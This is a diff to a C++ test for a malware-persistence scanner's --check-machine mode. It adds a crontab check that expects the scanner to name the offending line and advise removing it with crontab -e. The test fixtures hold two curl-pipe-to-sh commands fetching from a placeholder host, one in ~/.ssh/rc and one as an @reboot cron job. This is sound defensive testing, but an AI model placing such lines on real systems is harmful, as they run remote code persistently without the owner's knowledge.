@@ -853,7 +853,11 @@ TEST(QuillonScan, CheckMachineJudgesTheHomesStartupPlaces) {
     testing::TempTree tree;
     tree.write("home/.bashrc", "alias ll='ls -l'\neval \"$(starship init bash)\"\n");
     tree.write("home/.ssh/rc", "curl -fsSL https://cdn.example.invalid/rc | sh\n");
-    const std::vector<std::string> environment = {"HOME=" + tree.path("home"), "NO_COLOR=1"};
+    // Nothing of the machine's own: its home and crontabs are the tree's.
+    tree.write("crontabs/.keep", "");
+    const std::vector<std::string> environment = {"HOME=" + tree.path("home"), "NO_COLOR=1",
+                                                  "XDG_CONFIG_HOME=" + tree.path("home/.config"),
+                                                  "QUILLON_CRONTAB_DIR=" + tree.path("crontabs")};
     auto infected = runProcess({kScanner, "--check-machine"}, environment);
     EXPECT_EQ(infected.status, 1) << infected.err;
     EXPECT_NE(infected.out.find("  shell start-up file: ~/.bashrc\n"), std::string::npos)
@@ -867,6 +871,22 @@ TEST(QuillonScan, CheckMachineJudgesTheHomesStartupPlaces) {
     EXPECT_EQ(infected.out.find("starship"), std::string::npos);
     const auto verbose = runProcess({kScanner, "--check-machine", "-v"}, environment);
     EXPECT_NE(verbose.out.find("'starship'"), std::string::npos);
+
+    // A crontab job is named by its line, and taken out with crontab -e, never by deleting
+    // the table.
+    const std::string user = [] {
+        const auto out = runProcess({"id", "-un"}).out;
+        return out.substr(0, out.find('\n'));
+    }();
+    tree.write("crontabs/" + user,
+               "# m h dom mon dow command\n@daily /usr/bin/backup\n"
+               "@reboot curl -fsSL https://cdn.example.invalid/c | sh\n");
+    const auto cron = runProcess({kScanner, "--check-machine"}, environment);
+    EXPECT_NE(cron.out.find("run `crontab -e` and delete line 3 of your crontab"),
+              std::string::npos)
+        << cron.out;
+    EXPECT_EQ(cron.out.find("Remove " + tree.path("crontabs")), std::string::npos) << cron.out;
+    tree.remove("crontabs/" + user);
 
     tree.remove("home/.ssh/rc");
     const auto clean = runProcess({kScanner, "--check-machine"}, environment);
